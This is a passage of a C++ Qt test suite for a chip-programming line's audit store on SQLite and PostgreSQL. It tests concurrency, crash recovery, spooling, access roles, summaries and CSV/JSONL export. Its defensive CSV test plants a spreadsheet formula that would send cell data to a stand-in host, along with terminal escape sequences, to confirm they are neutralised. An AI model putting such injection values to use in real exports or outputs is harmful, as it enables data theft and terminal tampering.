// SPDX-FileCopyrightText: QV12 Configurator contributors
// SPDX-License-Identifier: GPL-3.0-or-later
// The production record in a real database: built twice, as tst_store_sqlite on SQLite
// files and as tst_store_postgresql on a PostgreSQL server the test starts itself.
// Writers are processes of their own (tst_store_writer), as stations are; the questions
// are asked through the real qv12-chip.
#include "production/jsonlrecordsink.h"
#include "production/store/databasesink.h"
#include "production/store/recordexport.h"
#include "production/store/recordstore.h"
#include "production/store/storesql.h"
#include "tests/store/postgresserver.h"
#include "tests/store/records.h"
#include "tests/tools/chiptoolprocess.h"

#include <QJsonArray>
#include <QProcess>
#include <QScopeGuard>
#include <QSet>
#include <QSqlDatabase>
#include <QSqlError>
#include <QSqlQuery>
#include <QSqlRecord>
#include <QTemporaryDir>
#include <QTest>

#include <signal.h>
#include <sys/stat.h>

#include <cerrno>

using namespace Qt::StringLiterals;

namespace {

constexpr bool OnPostgresql = QV12_STORE_POSTGRESQL;

// Statements run on the store directly (as target's user), not through the program: the
// rows of the last, or the error of the first that failed.
QSqlError execute(const StoreTarget &target, const QStringList &statements, QList<QVariantList> *rows = nullptr)
{
    const QString name = u"tst-store-inspect"_s;
    QSqlError error;
    {
        QSqlDatabase db = QSqlDatabase::addDatabase(OnPostgresql ? u"QPSQL"_s : u"QSQLITE"_s, name);
        db.setDatabaseName(OnPostgresql ? target.database : target.file);
        db.setHostName(target.host);
        db.setUserName(target.user);
        db.setPassword(target.password);
        QSqlQuery query(db);
        if (!db.open())
            error = db.lastError();
        for (qsizetype i = 0; i < statements.size() && !error.isValid(); ++i) {
            if (!query.exec(statements.at(i)))
                error = query.lastError();
        }
        while (rows && !error.isValid() && query.next()) {
            QVariantList row;
            for (int i = 0; i < query.record().count(); ++i)
                row.append(query.value(i));
            rows->append(row);
        }
    }
    QSqlDatabase::removeDatabase(name);
    return error;
}

QList<QVariantList> rows(const StoreTarget &target, const QString &sql)
{
    QList<QVariantList> found;
    if (const QSqlError error = execute(target, {sql}, &found); error.isValid())
        qWarning() << sql << error.text();
    return found;
}

qint64 number(const StoreTarget &target, const QString &sql)
{
    const auto found = rows(target, sql);
    return found.isEmpty() ? -1 : found.first().value(0).toLongLong();
}

// A writer's output up to the line that holds marker (or its end, or a minute).
QByteArray readUntil(QProcess &writer, const QByteArray &marker)
{
    writer.waitForStarted();
    QByteArray out;
    QDeadlineTimer deadline(60000);
    while (!out.contains(marker) && !deadline.hasExpired() && writer.state() == QProcess::Running) {
        writer.waitForReadyRead(1000);
        out += writer.readAllStandardOutput();
    }
    return out;
}

struct Writer
{
    std::unique_ptr<QProcess> process = std::make_unique<QProcess>();
    QByteArray out;
};

// qv12-chip audit, its arguments written as "summary|--by|day", on store.
ToolResult audit(const QString &arguments, const QString &store)
{
    return runChipTool(QStringList{u"audit"_s} + arguments.split(u'|') + QStringList{u"--audit"_s, store});
}

} // namespace

class TestStore : public QObject
{
    Q_OBJECT

private slots:
    void initTestCase();
    void cleanupTestCase();

    void fourWritersAtOnce();
    void killedInTheMiddleOfARun();
    void sameRunTwice();
    void recordReadBackWhole();
    void storeAwayAndBack();
    void deletedFileMadeAgain();
    void flushedLater();
    void refusedBeforeAnything_data();
    void refusedBeforeAnything();
    void insertOnlyRole();
    void questions();
    void exportedAsTheAuditLine();
    void csvFormulasKeptAsText();
    void productionLine();
    void usageErrors_data();
    void usageErrors();

private:
    // A store of its own for a test: a new SQLite file, or a new PostgreSQL database
    // with its tables made by qv12-chip audit init.
    QString freshStore();
    StoreTarget target(const QString &text) const { return *parseStoreTarget(text); }
    void ownerExec(const QString &database, const QStringList &statements);
    std::vector<Writer> startWriters(const QString &store, int writers, int count, const QStringList &extra = {});

    QTemporaryDir m_folder;
    PostgresServer m_server;
    int m_stores = 0;
};

void TestStore::initTestCase()
{
    QVERIFY(m_folder.isValid());
    // The spool goes beside the default store, in the data folder: the test's own.
    qputenv("XDG_DATA_HOME", m_folder.filePath(u"data"_s).toUtf8());
    qunsetenv("PGPASSWORD");
    qputenv("PGPASSFILE", m_folder.filePath(u"no-pgpass"_s).toUtf8());
    QVERIFY2(QSqlDatabase::isDriverAvailable(OnPostgresql ? u"QPSQL"_s : u"QSQLITE"_s),
             "Qt's SQL driver is missing: install libqt6sql6-sqlite and libqt6sql6-psql");
    if (OnPostgresql) {
        // Never a skip: a missing server fails the test, as ./test.sh installs it.
        const QString problem = m_server.start();
        QVERIFY2(problem.isEmpty(), qPrintable(problem));
    }
}

void TestStore::cleanupTestCase()
{
    if (OnPostgresql)
        m_server.stop(u"fast"_s);
}

void TestStore::ownerExec(const QString &database, const QStringList &statements)
{
    StoreTarget owner;
    owner.host = m_server.socketDir();
    owner.database = database;
    owner.user = QString::fromLatin1(PostgresServer::Owner);
    owner.password = QString::fromLatin1(PostgresServer::OwnerPassword);
    const QSqlError error = execute(owner, statements);
    QVERIFY2(!error.isValid(), qPrintable(error.text()));
}

QString TestStore::freshStore()
{
    ++m_stores;
    if (!OnPostgresql)
        return m_folder.filePath(u"store-%1.sqlite"_s.arg(m_stores));
    const QString database = u"line%1"_s.arg(m_stores);
    ownerExec(u"postgres"_s, {u"CREATE DATABASE %1"_s.arg(database)});
    const QString uri = m_server.uri(QString::fromLatin1(PostgresServer::Owner),
                                     QString::fromLatin1(PostgresServer::OwnerPassword), database);
    const ToolResult init = audit(u"init"_s, uri);
    if (init.status != 0)
        qWarning() << init.err;
    return uri;
}

std::vector<Writer> TestStore::startWriters(const QString &store, int writers, int count, const QStringList &extra)
{
    std::vector<Writer> started;
    for (int i = 0; i < writers; ++i) {
        Writer w;
        w.process->start(QStringLiteral(QV12_STORE_WRITER),
                         QStringList{store, QString::number(count), u"writer-%1"_s.arg(i)} + extra);
        started.push_back(std::move(w));
    }
    return started;
}

// Four stations recording 25 chips each, all at once, into one store: every run there
// once, whole.
void TestStore::fourWritersAtOnce()
{
    const QString store = freshStore();
    std::vector<Writer> writers = startWriters(store, 4, 25);
    QSet<QString> written;
    for (Writer &w : writers) {
        QVERIFY(w.process->waitForFinished(120000));
        w.out = w.process->readAllStandardOutput();
        QVERIFY2(w.process->exitCode() == 0, w.process->readAllStandardError().constData());
        for (const QByteArray &line : w.out.split('\n')) {
            if (line.startsWith("RUN "))
                written.insert(QString::fromLatin1(line.split(' ').value(2)));
        }
    }
    QCOMPARE(written.size(), 100);
    const StoreTarget t = target(store);
    QCOMPARE(number(t, u"SELECT count(*) FROM chip_run"_s), 100);
    QCOMPARE(number(t, u"SELECT count(DISTINCT run_id) FROM chip_run"_s), 100);
    QCOMPARE(number(t, u"SELECT count(*) FROM chip_setting"_s), 300);
    QCOMPARE(number(t, u"SELECT count(*) FROM chip_check"_s), 200);
    QSet<QString> stored;
    for (const QVariantList &row : rows(t, u"SELECT run_id FROM chip_run"_s))
        stored.insert(row.first().toString());
    QCOMPARE(stored, written);
}

// kill -9 of a station with its third run's transaction open: the two before are there
// whole, of the third nothing.
void TestStore::killedInTheMiddleOfARun()
{
    const QString store = freshStore();
    std::vector<Writer> writers = startWriters(store, 1, 5, {u"--hold"_s, u"3"_s});
    QProcess &writer = *writers.front().process;
    QByteArray out = readUntil(writer, "HOLDING");
    QVERIFY2(out.contains("HOLDING"), out.constData());
    ::kill(pid_t(writer.processId()), SIGKILL);
    QVERIFY(writer.waitForFinished(10000));

    const StoreTarget t = target(store);
    // The server ends the dead client's transaction once it notices: give it that moment.
    QTRY_COMPARE_WITH_TIMEOUT(number(t, u"SELECT count(*) FROM chip_setting"_s), 6, 10000);
    QCOMPARE(number(t, u"SELECT count(*) FROM chip_run"_s), 2);
    QCOMPARE(number(t, u"SELECT count(*) FROM chip_check"_s), 4);
    QCOMPARE(number(t, u"SELECT count(*) FROM chip_run r WHERE "
                       "(SELECT count(*) FROM chip_setting s WHERE s.run_id = r.run_id) = 3 AND "
                       "(SELECT count(*) FROM chip_check c WHERE c.run_id = r.run_id) = 2"_s), 2);
    // A station that comes again writes on.
    std::vector<Writer> again = startWriters(store, 1, 2);
    QVERIFY(again.front().process->waitForFinished(60000));
    QCOMPARE(again.front().process->exitCode(), 0);
    QCOMPARE(number(t, u"SELECT count(*) FROM chip_run"_s), 4);
}

// The same run given twice (a station that retried): one row, and the first kept.
void TestStore::sameRunTwice()
{
    RecordStore store(target(freshStore()));
    QVERIFY(store.open());
    ChipRecord record = TestRecords::made(u"twice"_s, 1);
    const auto first = store.write(record);
    QVERIFY2(first, qPrintable(first ? QString() : first.error().message));
    QCOMPARE(*first, true);
    record.failure = u"changed"_s;
    const auto second = store.write(record);
    QVERIFY(second);
    QCOMPARE(*second, false);
    const auto runs = store.runs({});
    QVERIFY(runs);
    QCOMPARE(runs->size(), 1);
    QCOMPARE(runs->first().failure, QString());
}

// What is read back is the record that was written, every field of it.
void TestStore::recordReadBackWhole()
{
    RecordStore store(target(freshStore()));
    QVERIFY(store.open());
    ChipRecord full = TestRecords::made(u"whole"_s, 5);
    full.started = QDateTime(QDate(2026, 12, 6), QTime(23, 59, 58, 123), Qt::UTC);
    ChipRecord sparse = TestRecords::sparse(u"whole"_s, 6);
    sparse.started = full.started.addSecs(1);
    QVERIFY(store.write(full));
    QVERIFY(store.write(sparse));
    const auto runs = store.runs({});
    QVERIFY(runs);
    QCOMPARE(runs->size(), 2);
    for (const auto &[read, written] : {std::pair{runs->at(0), full}, std::pair{runs->at(1), sparse}}) {
        QCOMPARE(read.runId, written.runId);
        QCOMPARE(read.started, written.started);
        QCOMPARE(read.host, written.host);
        QCOMPARE(read.pid, written.pid);
        QCOMPARE(read.chipNumber, written.chipNumber);
        QCOMPARE(read.station, written.station);
        QCOMPARE(read.device, written.device);
        QCOMPARE(read.adapterSerial, written.adapterSerial);
        QCOMPARE(read.speed, written.speed);
        QCOMPARE(read.handshake, written.handshake);
        QCOMPARE(read.programVersion, written.programVersion);
        QCOMPARE(read.databaseFile, written.databaseFile);
        QCOMPARE(read.entry, written.entry);
        QCOMPARE(read.word, written.word);
        QCOMPARE(read.identityWritten, written.identityWritten);
        QCOMPARE(read.detectedPolarity, written.detectedPolarity);
        QCOMPARE(read.identityBefore, written.identityBefore);
        QCOMPARE(read.identityAfter, written.identityAfter);
        QCOMPARE(read.settings, written.settings);
        QCOMPARE(read.settingsTotal, written.settingsTotal);
        QCOMPARE(read.checks, written.checks);
        QCOMPARE(read.passed, written.passed);
        QCOMPARE(read.failure, written.failure);
        QCOMPARE(read.status, written.status);
        QCOMPARE(read.durationMs, written.durationMs);
    }
}

// The store goes away in the middle of a line and comes back a minute later: the
// station goes on, the runs meanwhile wait in the spool, and in the end every run is in
// the store once, in the order the chips came, and nothing waits.
//
// The minute is kept to 3 s by giving the station a twentieth of a line's waits before
// it tries the store again (150 ms doubling up to 3 s, where a line has 3 s up to a
// minute), and its chips at a twentieth of a line's pace (one per 250 ms, where a
// station does about one per 5 s): the outage sees the same tries as a minute does
// with a line's waits (after 3, 9, 21 and 45 s), and the same number of chips spooled.
void TestStore::storeAwayAndBack()
{
    if (!OnPostgresql)
        QSKIP("an SQLite file has no server to stop");
    const QString store = freshStore();
    const StoreTarget t = target(store);
    constexpr int Scale = 20;
    constexpr int OutageMs = 60000 / Scale;
    // Enough chips for the station to go on well after the next try once the server is
    // back (at most the longest wait later), also on a loaded machine.
    constexpr int Runs = 60;
    std::vector<Writer> writers = startWriters(
        store, 1, Runs,
        {u"--pause"_s, QString::number(5000 / Scale), u"--retry"_s,
         u"%1,%2"_s.arg(3000 / Scale).arg(60000 / Scale)});
    QProcess &writer = *writers.front().process;
    QByteArray out = readUntil(writer, "RUN 3 ");
    QVERIFY2(out.contains("RUN 3 "), out.constData());
    QVERIFY(m_server.stop(u"fast"_s));
    QTest::qWait(OutageMs);
    QCOMPARE(writer.state(), QProcess::Running);
    QCOMPARE(m_server.startAgain(), QString());
    QVERIFY(writer.waitForFinished(120000));
    out += writer.readAllStandardOutput();
    QVERIFY2(writer.exitCode() == 0, writer.readAllStandardError().constData());

    // The runs of the outage waited, as a minute's chips would (about 12), and none did
    // at the end.
    QVERIFY2(out.contains(" waiting 1\n"), out.constData());
    QVERIFY2(out.contains(" waiting 8\n"), out.constData());
    QVERIFY2(out.trimmed().endsWith(" waiting 0"), out.constData());
    const auto stored = rows(t, u"SELECT chip_number FROM chip_run ORDER BY id"_s);
    QList<int> order;
    for (const QVariantList &row : stored)
        order.append(row.first().toInt());
    QList<int> expected;
    for (int i = 1; i <= Runs; ++i)
        expected.append(i);
    QCOMPARE(order, expected);
    QCOMPARE(number(t, u"SELECT count(*) FROM chip_setting"_s), 3 * Runs);
    RecordStore spool(target(u"sqlite:"_s + DatabaseRecordSink::spoolPath(t)));
    QVERIFY(spool.open(RecordStore::Role::Reader));
    QCOMPARE(*spool.count(), 0);
}

// A station started while the server is down keeps its records in the spool, and
// qv12-chip audit flush sends them once it is up; where not even the spool can be
// made, the station stops at its first record.
void TestStore::flushedLater()
{
    if (!OnPostgresql)
        QSKIP("an SQLite file has no server to stop");
    const QString store = freshStore();
    const StoreTarget t = target(store);
    QVERIFY(m_server.stop(u"fast"_s));
    // Up again for the next tests, also when this one fails.
    const auto restart = qScopeGuard([this] {
        if (!m_server.isRunning())
            QCOMPARE(m_server.startAgain(), QString());
    });

    std::vector<Writer> writers = startWriters(store, 1, 3);
    QVERIFY(writers.front().process->waitForFinished(60000));
    const QByteArray out = writers.front().process->readAllStandardOutput();
    QVERIFY2(writers.front().process->exitCode() == 0, writers.front().process->readAllStandardError().constData());
    QVERIFY2(out.endsWith(" waiting 3\n"), out.constData());

    // No room for a spool: the data folder is a file.
    QProcess unspoolable;
    QProcessEnvironment environment = QProcessEnvironment::systemEnvironment();
    environment.insert(u"XDG_DATA_HOME"_s, u"/dev/null"_s);
    unspoolable.setProcessEnvironment(environment);
    unspoolable.start(QStringLiteral(QV12_STORE_WRITER), {store, u"2"_s, u"unspoolable"_s});
    QVERIFY(unspoolable.waitForFinished(60000));
    QCOMPARE(unspoolable.exitCode(), 5);
    QVERIFY2(unspoolable.readAllStandardError().contains("spool"), "no word of the spool");

    QCOMPARE(m_server.startAgain(), QString());
    const ToolResult flush = audit(u"flush"_s, store);
    QVERIFY2(flush.status == 0, flush.err.constData());
    QCOMPARE(flush.out, (u"3 waiting records sent to %1.\n"_s.arg(t.describe())).toUtf8());
    QCOMPARE(number(t, u"SELECT count(*) FROM chip_run"_s), 3);
    const ToolResult again = audit(u"flush|--json"_s, store);
    QCOMPARE(jsonLines(again.out).value(0).value(u"sent"_s).toInt(), 0);
    QVERIFY(!again.out.contains("secret"));
}

// An SQLite store deleted under a running station: the next record goes into a new
// file under the same name, not into the deleted one, and the station hears of it.
void TestStore::deletedFileMadeAgain()
{
    if (OnPostgresql)
        QSKIP("a server's database is not a file to delete");
    const QString file = freshStore();
    DatabaseRecordSink sink(target(file));
    QVERIFY(sink.check());
    const auto first = sink.write(TestRecords::made(u"deleted"_s, 1));
    QVERIFY(first);
    QVERIFY(!first->madeAgain);
    for (const QString &suffix : {QString(), u"-wal"_s, u"-shm"_s})
        QFile::remove(file + suffix);
    const auto second = sink.write(TestRecords::made(u"deleted"_s, 2));
    QVERIFY2(second, qPrintable(second ? QString() : second.error().message));
    QVERIFY(second->madeAgain);
    QCOMPARE(second->waiting, 0);
    QCOMPARE(number(target(file), u"SELECT chip_number FROM chip_run"_s), 2);
    const auto third = sink.write(TestRecords::made(u"deleted"_s, 3));
    QVERIFY(third);
    QVERIFY(!third->madeAgain);
    QCOMPARE(number(target(file), u"SELECT count(*) FROM chip_run"_s), 2);
}

void TestStore::refusedBeforeAnything_data()
{
    QTest::addColumn<QString>("store");
    QTest::addColumn<QString>("says");

    if (!OnPostgresql) {
        QTest::newRow("not a store") << u"records.txt"_s << u"is not a FILE.jsonl, FILE.sqlite"_s;
        QTest::newRow("newer schema") << u"NEWER"_s << u"newer than this program's 1"_s;
        QTest::newRow("a FIFO") << u"FIFO"_s << u"is not a regular file"_s;
        QTest::newRow("a device") << u"sqlite:/dev/null"_s << u"is not a regular file"_s;
        QTest::newRow("not a database") << u"OTHER"_s << u"file is not a database"_s;
        return;
    }
    const QString socket = m_server.socketDir();
    QTest::newRow("bad URI") << u"postgresql://owner:owner-secret@[::1/line1"_s << u"not a valid postgresql:// URI"_s;
    QTest::newRow("no database") << u"postgresql://owner:owner-secret@localhost"_s << u"names no database"_s;
    QTest::newRow("wrong password") << u"postgresql://owner:wrong-secret@/line1?host=%1"_s.arg(socket)
                                    << u"refused the password of \"owner\""_s;
    QTest::newRow("unknown host") << u"postgresql://owner:owner-secret@no-such-host.invalid/line1"_s
                                  << u"host \"no-such-host.invalid\" is unknown"_s;
    QTest::newRow("newer schema") << u"NEWER"_s << u"newer than this program's 1"_s;
    QTest::newRow("no right to add") << u"READER"_s << u"may not add records"_s;
}

// A store that can't take the records is refused at once, with status 5, one line that
// says what to do, and never the password.
void TestStore::refusedBeforeAnything()
{
    QFETCH(QString, store);
    QFETCH(QString, says);
    if (store == u"NEWER"_s) {
        store = freshStore();
        if (!OnPostgresql)  // its tables made
            QVERIFY(RecordStore(target(store)).open());
        QVERIFY(!execute(target(store), {u"INSERT INTO schema_version (version) VALUES (2)"_s}).isValid());
    } else if (store == u"FIFO"_s) {
        store = m_folder.filePath(u"fifo.sqlite"_s);
        QVERIFY(::mkfifo(QFile::encodeName(store).constData(), 0600) == 0 || errno == EEXIST);
    } else if (store == u"OTHER"_s) {
        store = m_folder.filePath(u"mine.sqlite"_s);
        QFile mine(store);
        QVERIFY(mine.open(QIODevice::WriteOnly | QIODevice::Truncate));
        mine.write(QByteArray(8192, 'x'));
        mine.close();
    } else if (store == u"READER"_s) {
        const QString owned = freshStore();
        const QString database = target(owned).database;
        ownerExec(database, {u"CREATE ROLE looker LOGIN PASSWORD 'looker-secret'"_s,
                             u"GRANT SELECT ON chip_run, chip_setting, chip_check, schema_version TO looker"_s});
        store = m_server.uri(u"looker"_s, u"looker-secret"_s, database);
    }
    for (const QString &action : {u"flush"_s, u"summary"_s}) {
        if (store.contains(u"looker"_s) && action == u"summary"_s)
            continue;  // reading is that role's right
        const ToolResult result = audit(action, store);
        QCOMPARE(result.status, 5);
        QCOMPARE(result.out, QByteArray());
        QCOMPARE(result.err.count('\n'), 1);
        QVERIFY2(result.err.contains(says.toUtf8()), result.err.constData());
        QVERIFY2(!result.err.contains("secret"), result.err.constData());
        const ToolResult json = audit(action + u"|--json"_s, store);
        QCOMPARE(json.status, 5);
        QVERIFY2(!json.out.contains("secret"), json.out.constData());
        QCOMPARE(jsonLines(json.out).value(0).value(u"status"_s).toInt(), 5);
    }
    // The user's file is left as it was, and no journal is made beside it.
    if (store.endsWith(u"mine.sqlite"_s)) {
        QFile mine(store);
        QVERIFY(mine.open(QIODevice::ReadOnly));
        QCOMPARE(mine.readAll(), QByteArray(8192, 'x'));
        QVERIFY(!QFile::exists(store + u"-wal"_s));
    }
}

// A station's role that may add and read: every run recorded, none changed or deleted.
void TestStore::insertOnlyRole()
{
    if (!OnPostgresql)
        QSKIP("roles are PostgreSQL's");
    const QString owned = freshStore();
    const QString database = target(owned).database;
    // The README's SQL for a line's stations.
    ownerExec(database, {u"CREATE ROLE station LOGIN PASSWORD 'station-secret'"_s,
                         u"GRANT SELECT ON schema_version TO station"_s,
                         u"GRANT SELECT, INSERT ON chip_run, chip_setting, chip_check TO station"_s});
    // Its password from ~/.pgpass's place, not the URI.
    QFile pgpass(m_folder.filePath(u"pgpass"_s));
    QVERIFY(pgpass.open(QIODevice::WriteOnly));
    pgpass.write("localhost:5432:*:station:station-secret\n");
    pgpass.close();
    QVERIFY(pgpass.setPermissions(QFile::ReadOwner | QFile::WriteOwner));
    qputenv("PGPASSFILE", pgpass.fileName().toUtf8());
    const QString store = m_server.uri(u"station"_s, QString(), database);
    std::vector<Writer> writers = startWriters(store, 1, 5);
    QVERIFY(writers.front().process->waitForFinished(60000));
    const QByteArray err = writers.front().process->readAllStandardError();
    QVERIFY2(writers.front().process->exitCode() == 0, err.constData());

    StoreTarget t = target(store);
    QVERIFY(!t.password.isEmpty());
    QCOMPARE(number(t, u"SELECT count(*) FROM chip_run"_s), 5);
    for (const QString &change : {u"UPDATE chip_run SET result = 'PASS'"_s, u"DELETE FROM chip_check"_s,
                                  u"DELETE FROM chip_run"_s, u"UPDATE chip_setting SET echo = 0"_s})
        QCOMPARE(execute(t, {change}).nativeErrorCode(), u"42501"_s);  // refused for want of the right
    QCOMPARE(number(t, u"SELECT count(*) FROM chip_run WHERE result = 'FAIL'"_s), 1);
    QCOMPARE(number(t, u"SELECT count(*) FROM chip_check"_s), 10);
    // Nor may it make the tables of a new database: that is the owner's.
    ownerExec(u"postgres"_s, {u"CREATE DATABASE unmade"_s});
    const ToolResult init = audit(u"init"_s, m_server.uri(u"station"_s, QString(), u"unmade"_s));
    QCOMPARE(init.status, 5);
    QVERIFY2(init.err.contains("the role \"station\" may not make the tables of the audit store"), init.err.constData());
    QVERIFY(!init.err.contains("secret"));
    qputenv("PGPASSFILE", m_folder.filePath(u"no-pgpass"_s).toUtf8());
}

// summary, export and find as the operator runs them, against runs of known days,
// entries and results.
void TestStore::questions()
{
    const QString storeText = freshStore();
    {
        RecordStore store(target(storeText));
        QVERIFY(store.open());
        const QDateTime day1(QDate(2026, 12, 5), QTime(22, 0), Qt::UTC);
        const QDateTime day2(QDate(2026, 12, 6), QTime(8, 0), Qt::UTC);
        // Day 1: 3 of "KT 620-ST", 1 failed. Day 2: 2 of a name with a comma and quotes,
        // 1 failed, on another device.
        for (int i = 1; i <= 5; ++i) {
            ChipRecord r = TestRecords::made(i <= 3 ? u"pc-a"_s : u"pc-b"_s, i);
            r.started = (i <= 3 ? day1 : day2).addSecs(i * 60);
            r.passed = i != 2 && i != 5;
            r.failure = r.passed ? QString() : u"head width reads 58 mm, not \"80 mm\""_s;
            r.durationMs = 1000 * i;
            if (i > 3) {
                r.entry = u"Head \"B\", 58 mm"_s;
                r.device = u"/dev/ttyUSB7"_s;
            }
            if (i == 5)
                r.identityAfter = QByteArray("LINE\x1b[2J5");
            QVERIFY(store.write(r));
        }
    }

    ToolResult summary = audit(u"summary|--json|--by|day"_s, storeText);
    QVERIFY2(summary.status == 0, summary.err.constData());
    QJsonArray days = jsonLines(summary.out).value(0).value(u"rows"_s).toArray();
    QCOMPARE(days.size(), 2);
    compareFields(days.at(0).toObject(), {{u"day"_s, u"2026-12-05"_s}, {u"chips"_s, 3}, {u"passed"_s, 2}, {u"failed"_s, 1},
                                          {u"mean_ms"_s, 2000.0}, {u"slowest_ms"_s, 3000}});
    compareFields(days.at(1).toObject(), {{u"day"_s, u"2026-12-06"_s}, {u"yield_percent"_s, 50.0}});

    summary = audit(u"summary|--since|2026-12-06"_s, storeText);
    QVERIFY2(summary.status == 0, summary.err.constData());
    QVERIFY2(summary.out.contains("All                           2       1       1   50.0%     4.5        5.0\n"),
             summary.out.constData());
    summary = audit(u"summary|--json|--until|2026-12-05|--by|entry"_s, storeText);
    const QJsonArray entries = jsonLines(summary.out).value(0).value(u"rows"_s).toArray();
    QCOMPARE(entries.size(), 1);
    QCOMPARE(entries.at(0)[u"entry"_s].toString(), u"KT 620-ST"_s);
    QCOMPARE(entries.at(0)[u"yield_percent"_s].toDouble(), 200.0 / 3.0);

    summary = audit(u"summary|--by|station"_s, storeText);
    QVERIFY2(summary.status == 0, summary.err.constData());
    QVERIFY2(summary.out.startsWith("Station                   Chips  Passed  Failed   Yield  Mean s  Slowest s\n"
                                    "pc-a COM2                     3       2       1   66.7%     2.0        3.0\n"
                                    "pc-b COM2                     2       1       1   50.0%     4.5        5.0\n"),
             summary.out.constData());
    summary = audit(u"summary|--json|--by|host"_s, storeText);
    QCOMPARE(jsonLines(summary.out).value(0).value(u"rows"_s).toArray().at(1)[u"host"_s].toString(), u"pc-b"_s);

    const ToolResult csv = audit(u"export|--format|csv"_s, storeText);
    QVERIFY2(csv.status == 0, csv.err.constData());
    const QList<QByteArray> lines = csv.out.split('\n');
    QCOMPARE(lines.size(), 7);  // header, five runs, nothing after the last CRLF
    QVERIFY(lines.at(0).startsWith("run_id,time,host,pid,chip,port,device,"));
    QVERIFY2(lines.at(5).contains(",\"Head \"\"B\"\", 58 mm\",1A2B,"), lines.at(5).constData());
    QVERIFY2(lines.at(5).contains(",FAIL,\"head width reads 58 mm, not \"\"80 mm\"\"\",3,5000\r"), lines.at(5).constData());
    QVERIFY2(lines.at(1).contains(",2026-12-05T22:01:00.000Z,pc-a,"), lines.at(1).constData());

    const ToolResult jsonl = audit(u"export|--format|jsonl|--since|2026-12-06T08:04:30Z"_s, storeText);
    const QList<QJsonObject> exported = jsonLines(jsonl.out);
    QCOMPARE(exported.size(), 1);
    QCOMPARE(exported.first()[u"entry"_s].toString(), u"Head \"B\", 58 mm"_s);
    QCOMPARE(exported.first()[u"settings"_s].toArray().size(), 3);

    const ToolResult byDevice = audit(u"find|--json|--device|/dev/ttyUSB7"_s, storeText);
    QCOMPARE(jsonLines(byDevice.out).value(0).value(u"runs"_s).toArray().size(), 2);
    const ToolResult byIdentity = audit(u"find|--identity|LINE-4"_s, storeText);
    QVERIFY2(byIdentity.status == 0, byIdentity.err.constData());
    QVERIFY2(byIdentity.out.contains("COM2 /dev/ttyUSB7  Head \"B\", 58 mm  LINE-4  PASS"), byIdentity.out.constData());
    QVERIFY(byIdentity.out.endsWith("1 run.\n"));
    const QString runId = exported.first()[u"run_id"_s].toString();
    const ToolResult byRun = audit(u"find|--json|--run|%1"_s.arg(runId), storeText);
    QCOMPARE(jsonLines(byRun.out).value(0).value(u"runs"_s).toArray().at(0)[u"chip"_s].toInt(), 5);
    // A chip's text with a control character in it reaches the terminal escaped.
    const ToolResult escaped = audit(u"find|--run|%1"_s.arg(runId), storeText);
    QVERIFY2(escaped.out.contains("  LINE\\x1B[2J5  FAIL  head width"), escaped.out.constData());
    QVERIFY(!escaped.out.contains('\x1b'));
    const ToolResult none = audit(u"find|--identity|nobody"_s, storeText);
    QCOMPARE(none.status, 0);
    QCOMPARE(none.out, QByteArray("No run matches.\n"));
}

// A run exported as JSONL is its audit file's line: the same runs written to an audit
// file and to the store come out byte for byte the same, with only what the store
// alone keeps added.
void TestStore::exportedAsTheAuditLine()
{
    const QString storeText = freshStore();
    const QString auditFile = m_folder.filePath(u"export-%1.jsonl"_s.arg(m_stores));
    ChipRecord full = TestRecords::made(u"pc-a"_s, 1);
    full.started = QDateTime(QDate(2026, 12, 6), QTime(9, 30, 1, 250), Qt::UTC);
    ChipRecord failed = TestRecords::made(u"pc-a"_s, 5);
    failed.started = full.started.addSecs(60);
    failed.identityAfter = QByteArray("LINE\x1b[2J5");
    ChipRecord sparse = TestRecords::sparse(u"pc-a"_s, 6);
    sparse.started = full.started.addSecs(120);
    const QList<ChipRecord> written{full, failed, sparse};
    {
        RecordStore store(target(storeText));
        QVERIFY(store.open());
        JsonlRecordSink audit(auditFile);
        for (const ChipRecord &r : written) {
            QVERIFY(audit.write(r));
            QVERIFY(store.write(r));
        }
    }
    QFile file(auditFile);
    QVERIFY(file.open(QIODevice::ReadOnly));
    const QList<QByteArray> auditLines = file.readAll().split('\n');
    QCOMPARE(auditLines.size(), written.size() + 1);

    const ToolResult jsonl = audit(u"export|--format|jsonl"_s, storeText);
    QVERIFY2(jsonl.status == 0, jsonl.err.constData());
    const QList<QByteArray> exportedLines = jsonl.out.split('\n');
    QCOMPARE(exportedLines.size(), written.size() + 1);
    for (qsizetype i = 0; i < written.size(); ++i) {
        QJsonObject exported = QJsonDocument::fromJson(exportedLines.at(i)).object();
        const ChipRecord &r = written.at(i);
        QCOMPARE(exported.take(u"run_id"_s).toString(), r.runId.toString(QUuid::WithoutBraces));
        QCOMPARE(exported.take(u"program_version"_s).toString(), r.programVersion);
        QCOMPARE(exported.take(u"status"_s).toInt(), r.status);
        QCOMPARE(exported.take(u"adapter_serial"_s).toString(), r.adapterSerial);
        QCOMPARE(exported.take(u"database"_s).toString(), r.databaseFile);
        QCOMPARE(QJsonDocument(exported).toJson(QJsonDocument::Compact), auditLines.at(i));
    }
    QCOMPARE(RecordExport::storeOnlyKeys(), (QStringList{u"adapter_serial"_s, u"database"_s, u"program_version"_s,
                                                         u"run_id"_s, u"status"_s}));
}

// Names a spreadsheet would run as formulas (=, +, -, @, a tab or a CR first) reach it
// as text: quoted, a ' before them. Numbers and the program's own fields stay as they are.
void TestStore::csvFormulasKeptAsText()
{
    const QString storeText = freshStore();
    {
        RecordStore store(target(storeText));
        QVERIFY(store.open());
        ChipRecord r = TestRecords::made(u"@host"_s, 5);
        r.started = QDateTime(QDate(2026, 12, 6), QTime(10, 0), Qt::UTC);
        r.entry = u"=HYPERLINK(\"http://x.invalid/?\"&A1,\"KT\")"_s;
        r.identityWritten = u"+1 LINE"_s;
        r.identityBefore = QByteArray("-QV12");
        r.identityAfter = QByteArray("\tLINE");
        r.databaseFile = u"\r=1+1.cdb"_s;
        r.device = u"/dev/ttyUSB1"_s;
        r.failure = u"-2+3"_s;
        r.checks = {{u"@head width"_s, u"80 mm"_s, u"58 mm"_s, false}};
        QVERIFY(store.write(r));
    }
    const ToolResult csv = audit(u"export|--format|csv"_s, storeText);
    QVERIFY2(csv.status == 0, csv.err.constData());
    const QByteArray line = csv.out.split('\n').value(1);
    const QList<QByteArray> guarded{
        ",\"'@host\",",                                           // host
        ",\"'\r=1+1.cdb\",",                                      // database
        ",\"'=HYPERLINK(\"\"http://x.invalid/?\"\"&A1,\"\"KT\"\")\",1A2B,", // entry, its quotes doubled
        ",\"'+1 LINE\",1,\"'-QV12\",\"'\tLINE\",",                // identities written, before, after
        ",\"'@head width\",FAIL,\"'-2+3\",3,1005\r",             // failed checks, failure, status, duration
    };
